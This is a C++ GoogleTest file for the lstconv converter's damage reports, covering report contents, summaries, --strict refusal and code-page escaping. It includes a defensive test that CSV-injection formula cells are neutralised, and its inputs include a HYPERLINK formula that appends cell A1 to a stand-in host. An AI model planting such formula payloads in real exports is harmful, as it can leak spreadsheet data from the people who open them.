// lstconv's reporting end to end: the report of every damaged line, the summaries, a report into
// a file for many lists, and --strict.
#include <gtest/gtest.h>

#include <filesystem>

#include "EventReport.h"
#include "LstconvFixture.h"

namespace fs = std::filesystem;
using namespace halvex;
using namespace halvex::test;

// The damaged fixtures hold one of each reading event between them (a version 4 line cannot hold
// a line break, and only version 3 lines are scrambled): the report names every damaged line.
TEST_F(Lstconv, ReportListsEveryDamagedLine) {
  const std::string v3 = Fixture("damaged-v3.lst"), v4 = Fixture("damaged-v4.lst");
  const struct {
    std::string source;
    std::size_t lines;
    std::string report;
  } cases[] = {
      {v3, 6,
       "source,line,event,field,text\r\n" + v3 + ",2,default,10,25:99\r\n" + v3 + ",3,carried-over,3,\r\n" + v3 +
           ",4,not-unscrambled,,HalvexCryptError*-*String corrupted\r\n" + v3 + ",4,carried-over,3,\r\n" + v3 +
           ",4,carried-over,4,\r\n" + v3 + ",4,carried-over,5,\r\n" + v3 + ",4,carried-over,9,\r\n" + v3 +
           ",4,carried-over,10,\r\n" + v3 + ",5,repeated,,\r\n" + v3 + ",6,blanked,17,D:\\Break\\x0DCopy\r\n" + v3 +
           ",7,cut-at-nul,,34 bytes after it ignored\r\n"},
      {v4, 5,
       "source,line,event,field,text\r\n" + v4 + ",2,default,4,Manually\r\n" + v4 +
           ",3,stopped-early,12,\"38355,5\"\r\n" + v4 + ",4,repeated,,\r\n" + v4 +
           ",5,cut-at-nul,,95 bytes after it ignored\r\n"},
  };
  for (const auto& c : cases) {
    const auto quiet = Run({"--quiet", c.source, Path("plain.lst")});
    ASSERT_EQ(quiet.exitCode, 0) << quiet.err;
    const auto r = Run({"--report", "-", c.source, Path("reported.lst")});
    ASSERT_EQ(r.exitCode, 0) << r.err;
    EXPECT_EQ(r.err, AsCollected(c.report));
    // The report changes nothing in what is written (fields 18 and 23 differ on every run).
    auto plain = ConvertedLines(Path("plain.lst")), reported = ConvertedLines(Path("reported.lst"));
    ASSERT_EQ(reported.size(), c.lines);
    ASSERT_EQ(plain.size(), c.lines);
    for (auto* lines : {&plain, &reported})
      for (Items& items : *lines) items[17] = items[22] = "";
    EXPECT_EQ(plain, reported) << c.source;
  }
}

TEST_F(Lstconv, SummaryPerFileUnlessQuietOrReported) {
  const std::string v4 = Fixture("damaged-v4.lst");
  Write("clean.lst", "C:\\Data,Job,D:\\T,daily,TRUE,FALSE,TRUE,FALSE,TRUE,FALSE,*.doc,38353.5,3,4,120,keep,note\r\n");
  fs::create_directories(Path("out"));
  const struct {
    std::vector<std::string> args;
    std::string err;
  } cases[] = {
      {{v4, Path("dest.lst")},
       "lstconv: " + v4 +
           ": 1 line read with a default, 1 line stopped early, 1 empty line repeated a task, 1 text cut at a NUL; "
           "see --report\n"},
      {{"--quiet", v4, Path("dest.lst")}, ""},
      {{Path("clean.lst"), Path("dest.lst")}, ""},
      {{"--out-dir", Path("out"), Path("clean.lst"), Fixture("damaged-v3.lst")},
       "lstconv: " + Fixture("damaged-v3.lst") +
           ": 1 line did not unscramble, 1 line read with a default, 2 lines carried over, 1 empty line repeated a "
           "task, 1 text cut at a NUL, 1 line with a CR, LF or NUL written as a blank; see --report\n"},
  };
  for (const auto& c : cases) {
    const auto r = Run(c.args);
    EXPECT_EQ(r.exitCode, 0) << r.err;
    EXPECT_EQ(r.err, c.err);
  }
}

TEST_F(Lstconv, ReportIntoAFileForManyLists) {
  fs::create_directories(Path("out"));
  const auto r = Run(
      {"--report", Path("report.csv"), "--out-dir", Path("out"), Fixture("damaged-v3.lst"), Fixture("damaged-v4.lst")});
  ASSERT_EQ(r.exitCode, 0) << r.err;
  EXPECT_EQ(r.err, "") << "with a report there is no summary";
  const std::string report = ReadWholeFile(Path("report.csv"));
  EXPECT_EQ(report.rfind("\xEF\xBB\xBFsource,line,event,field,text\r\n", 0), 0u) << report;
  EXPECT_EQ(report.find("source,", 4), std::string::npos) << "one header for all files";
  EXPECT_NE(report.find(Fixture("damaged-v3.lst") + ",6,blanked,17,"), std::string::npos) << report;
  EXPECT_NE(report.find(Fixture("damaged-v4.lst") + ",3,stopped-early,12,"), std::string::npos) << report;

  const auto bad = Run({"--report", Path("no/such/folder/report.csv"), Fixture("damaged-v4.lst"), Path("dest.lst")});
  EXPECT_EQ(bad.exitCode, 1);
  EXPECT_NE(bad.err.find("lstconv: --report: cannot create \""), std::string::npos) << bad.err;
  EXPECT_FALSE(fs::exists(Path("dest.lst"))) << "nothing is converted without the report asked for";

  // A report named like a list would overwrite it: the source before it is read, or the result.
  fs::copy_file(Fixture("damaged-v4.lst"), Path("list.lst"));
  for (const auto& args :
       std::vector<std::vector<std::string>>{{"--report", Path("list.lst"), Path("list.lst"), Path("dest.lst")},
                                             {"--report", Path("dest.lst"), Path("list.lst"), Path("dest.lst")}}) {
    const auto named = Run(args);
    EXPECT_EQ(named.exitCode, 2) << args[1];
    EXPECT_NE(named.err.find("it would be overwritten"), std::string::npos) << named.err;
  }
  EXPECT_EQ(ReadWholeFile(Path("list.lst")), ReadWholeFile(Fixture("damaged-v4.lst")));
  EXPECT_FALSE(fs::exists(Path("dest.lst")));
}

TEST_F(Lstconv, StrictRefusesADamagedListAndWritesNothing) {
  Write("clean.lst", "C:\\Data,Job,D:\\T,daily,TRUE,FALSE,TRUE,FALSE,TRUE,FALSE,*.doc,38353.5,3,4,120,keep,note\r\n");
  for (const std::string& fixture : {Fixture("damaged-v3.lst"), Fixture("damaged-v4.lst")}) {
    Write("dest.lst", "OLD\r\n");
    const auto before = Files();
    const auto r = Run({"--strict", "--report", "-", fixture, Path("dest.lst")});
    EXPECT_EQ(r.exitCode, 1) << fixture;
    EXPECT_NE(r.err.find("lstconv: " + fixture + ": not converted: --strict refuses"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find(",cut-at-nul,"), std::string::npos)
        << "the report still lists the list's last event: " << r.err;
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(ReadWholeFile(Path("dest.lst")), "OLD\r\n") << "the destination must be untouched";
    EXPECT_EQ(Files(), before) << "no temporary file may stay behind";
  }
  const auto clean = Run({"--strict", Path("clean.lst"), Path("out.lst")});
  EXPECT_EQ(clean.exitCode, 0) << clean.err;
  EXPECT_EQ(ConvertedLines(Path("out.lst")).size(), 1u);
}

// A cell that a spreadsheet would run as a formula is text, in every column (OWASP's advice
// against CSV injection); quoting is RFC 4180's.
TEST(EventReport, CellsThatBeginLikeAFormulaAreText) {
  const struct {
    std::string_view value;
    const char* cell;
  } cases[] = {
      {"plain", "plain"},
      {"", ""},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"=1+1", "\"'=1+1\""},
      {"+SUM(1;2)", "\"'+SUM(1;2)\""},
      {"-2+3", "\"'-2+3\""},
      {"@SUM(1)", "\"'@SUM(1)\""},
      {"\tx", "\"'\tx\""},
      {"\rx", "\"'\rx\""},
      {"=HYPERLINK(\"http://x/\",\"click\")", "\"'=HYPERLINK(\"\"http://x/\"\",\"\"click\"\")\""},
      {"a=1", "a=1"},
      {" =1", " =1"},
  };
  for (const auto& c : cases) {
    std::string out;
    AppendCsvField(out, c.value);
    EXPECT_EQ(out, c.cell) << "value \"" << c.value << "\"";
  }
}

// Controls are judged by the character decoded, in the lists' code page: C0 and DEL are the same
// everywhere, a byte that code page 1252 leaves undefined (0x81, 0x8D) decodes to the C1 control of
// its number, and under 932 the same 0x81 leads a character. The Linux lstconv without --code-page
// (code page 0) knows none and decodes no byte from 0x80; lstconv.exe then reads the ANSI code page,
// 1252 in the tests' locale.
TEST(EventReport, ListTextShowsControlsAndUndecodedBytesAsHex) {
#ifdef _WIN32
  constexpr bool kWindows = true;
#else
  constexpr bool kWindows = false;
#endif
  const struct {
    unsigned codePage;
    std::string_view text;
    const char* posix;
    const char* windows;
  } cases[] = {
      {0, "plain text", "plain text", "plain text"},
      {0, "a\rb\x01\x1F\x7F", "a\\x0Db\\x01\\x1F\\x7F", "a\\x0Db\\x01\\x1F\\x7F"},
      {0, "Caf\xE9", "Caf\\xE9", "Caf\u00e9"},
      {0,
       "Mo\x81\x8D\x8F\x90\x9D"
       "day",
       "Mo\\x81\\x8D\\x8F\\x90\\x9Dday", "Mo\\x81\\x8D\\x8F\\x90\\x9Dday"},
      {0, "\x80\x9F", "\\x80\\x9F", "\u20ac\u0178"},
      {0, "\xC3\xA9", "\\xC3\\xA9", "\u00c3\u00a9"},  // never taken for UTF-8
      {1252, "Caf\xE9\x80", "Caf\u00e9\u20ac", "Caf\u00e9\u20ac"},
      {1252,
       "Mo\x81\x8D\x8F\x90\x9D"
       "day",
       "Mo\\x81\\x8D\\x8F\\x90\\x9Dday", "Mo\\x81\\x8D\\x8F\\x90\\x9Dday"},
      {932, "\x81\x40\x8C\xDF\x8C\xE3\x01", "\u3000\u5348\u5f8c\\x01", "\u3000\u5348\u5f8c\\x01"},
  };
  for (const auto& c : cases)
    EXPECT_EQ(ShowListText(c.text, c.codePage), kWindows ? c.windows : c.posix)
        << c.posix << " in code page " << c.codePage;
}

namespace {

// The list that the README's report example is made from: field 4 of a version 4 line, the
// schedule word, is read as its default and quoted in the report.
std::string ListWithFormulas() {
  std::string list;
  for (const char* field4 :
       {"\"=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\"", "=1+1", "+SUM(1;2)", "-2+3", "@SUM(1)",
        "Mo\x81\x8D"
        "day"})
    list += std::string("C:\\Data,Job,D:\\T,") + field4 +
            ",TRUE,FALSE,TRUE,FALSE,TRUE,FALSE,*.doc,38353.5,3,4,120,keep,note\r\n";
  return list;
}

}  // namespace

// The README shows a report byte for byte: its lines (CR LF), the byte-order mark of a file and
// none on a stream, the neutralised cells and the escapes.
TEST_F(Lstconv, TheReportIsWhatTheReadmeShows) {
  bool exists = false;
  const std::string readme = ReadFileBytes(HostPath(HALVEX_README), &exists);
  ASSERT_TRUE(exists) << HALVEX_README;
  const std::string start = "```csv\nsource,line,event,field,text\n";
  const std::size_t at = readme.find(start);
  ASSERT_NE(at, std::string::npos) << "README.md shows no report";
  const std::size_t end = readme.find("```\n", at + 7);
  ASSERT_NE(end, std::string::npos);
  std::string shown;  // the README's lines with the report's CR LF
  for (const char c : readme.substr(at + 7, end - at - 7)) shown += c == '\n' ? std::string("\r\n") : std::string(1, c);
  EXPECT_NE(readme.find("UTF-8 with a byte-order mark"), std::string::npos);
  EXPECT_NE(readme.find("CR LF"), std::string::npos);

  Write("run/=1+2.lst", ListWithFormulas());
  const auto file = RunInRun({"--report", "r.csv", "=1+2.lst", "out.lst"});
  ASSERT_EQ(file.exitCode, 0) << file.err;
  EXPECT_EQ(ReadWholeFile(Path("run/r.csv")), "\xEF\xBB\xBF" + shown);
  const auto stream = RunInRun({"--report", "-", "=1+2.lst", "out.lst"});
  ASSERT_EQ(stream.exitCode, 0) << stream.err;
  EXPECT_EQ(stream.err, AsCollected(shown)) << "a stream gets no byte-order mark";
}

// A NUL before any line leaves nothing to convert, which the window takes for 5.x; lstconv still
// tells the cut, and --strict refuses the list rather than let a script take it for converted.
TEST_F(Lstconv, AListThatStartsWithNulIsCut) {
  const std::string v4 = ReadWholeFile(Fixture("sample-v4.lst"));
  Write("n.lst", std::string(1, '\0') + v4);
  const std::string ignored = std::to_string(v4.size()) + " bytes after it ignored";
  const struct {
    std::vector<std::string> args;
    int exitCode;
    std::string err;
  } cases[] = {
      {{"--strict", "--report", Path("r.csv"), Path("n.lst"), Path("o.lst")},
       1,
       "lstconv: " + Path("n.lst") + ": not converted: --strict refuses a list whose reading was reported\n"},
      {{"--report", "-", Path("n.lst"), Path("o.lst")},
       3,
       "lstconv: " + Path("n.lst") + ": File is version 5. Nothing to do\nsource,line,event,field,text\r\n" +
           Path("n.lst") + ",1,cut-at-nul,," + ignored + "\r\n"},
      {{Path("n.lst"), Path("o.lst")},
       3,
       "lstconv: " + Path("n.lst") + ": File is version 5. Nothing to do\nlstconv: " + Path("n.lst") +
           ": 1 text cut at a NUL; see --report\n"},
  };
  for (const auto& c : cases) {
    const auto r = Run(c.args);
    EXPECT_EQ(r.exitCode, c.exitCode) << c.args[0];
    EXPECT_EQ(r.err, AsCollected(c.err)) << c.args[0];
    EXPECT_FALSE(fs::exists(Path("o.lst"))) << c.args[0];
  }
  EXPECT_EQ(ReadWholeFile(Path("r.csv")),
            "\xEF\xBB\xBFsource,line,event,field,text\r\n" + Path("n.lst") + ",1,cut-at-nul,," + ignored + "\r\n");
  const auto detect = Run({"--detect", Path("n.lst")});
  EXPECT_EQ(detect.exitCode, 0);
  EXPECT_EQ(detect.out, Path("n.lst") + ": 5.x\n") << "--detect keeps the window's rule";
}

// The report's final name is made before any list is read: a name the system refuses fails the
// run as a missing folder does, with nothing converted.
TEST_F(Lstconv, AReportNameThatCannotBeMadeFailsFirst) {
  std::vector<std::string> names = {std::string(300, 'r') + ".csv"};
#ifdef _WIN32
  names.push_back("dam|age.csv");
#endif
  fs::create_directories(Path("out"));
  for (const std::string& name : names) {
    const auto r =
        Run({"--report", Path(name), "--out-dir", Path("out"), Fixture("sample-v4.lst"), Fixture("damaged-v4.lst")});
    EXPECT_EQ(r.exitCode, 1) << name;
    EXPECT_EQ(r.err.rfind("lstconv: --report: cannot create \"" + Path(name) + "\". ", 0), 0u) << r.err;
    EXPECT_EQ(r.out, "") << name;
    EXPECT_FALSE(fs::exists(Path("out/sample-v4.lst"))) << name;
  }
  EXPECT_EQ(Files(), std::set<std::string>{}) << "no temporary report stays behind";
}
